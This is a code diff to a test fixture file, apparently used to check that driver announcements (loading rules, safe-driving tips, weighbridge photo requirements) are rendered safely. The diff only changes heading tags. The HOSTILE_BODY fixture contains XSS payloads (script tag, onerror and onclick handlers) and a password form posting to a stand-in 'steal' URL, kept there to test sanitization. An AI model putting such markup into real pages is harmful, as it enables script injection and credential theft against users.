@@ -154,7 +154,7 @@ const DAY = 24 * 60 * MINUTE;
 /** What the hostile announcement would do if anything in it ran: the browser flows look for it. */
 export const HOSTILE_MARK = '__noticeRan';
 
-const HOSTILE_BODY = `<h3>关于规范装卸货的通知</h3>
+const HOSTILE_BODY = `<h4>现场要求</h4>
 <p onclick="window.${HOSTILE_MARK}='onclick'" style="display:none">各位司机师傅：装卸货时请服从现场指挥，按顺序过磅。</p>
 <script>window.${HOSTILE_MARK} = 'script'; alert('script');</script>
 <img src="notices/missing.png" onerror="window.${HOSTILE_MARK}='onerror'; alert('onerror')" alt="现场示意图">
@@ -163,7 +163,7 @@ const HOSTILE_BODY = `<h3>关于规范装卸货的通知</h3>
 <form action="https://example.invalid/steal"><input name="password">请勿在此填写密码</form>
 <style>p { display: none }</style>`;
 
-const RICH_BODY = `<h3>春运期间安全行车提示</h3>
+const RICH_BODY = `<h4>出车前后请注意</h4>
 <p>各位司机师傅：春运期间车流量大，雨雾天气多，请务必做到以下几点：</p>
 <ol>
   <li><b>不超载</b>：按磅单核定吨位装货；</li>
@@ -173,7 +173,7 @@ const RICH_BODY = `<h3>春运期间安全行车提示</h3>
 <img src="notices/safe_driving.png" alt="安全行车">
 <p>遇到紧急情况请联系车队长，<br>或查看<a href="https://example.com/safety">安全手册</a>。</p>`;
 
-const WEIGHBRIDGE_BODY = `<h3>磅单拍摄要求</h3>
+const WEIGHBRIDGE_BODY = `<h4>拍摄要点</h4>
 <p>确认装卸货时上传的磅单照片须满足：</p>
 <ul>
   <li>四角完整，不遮挡；</li>
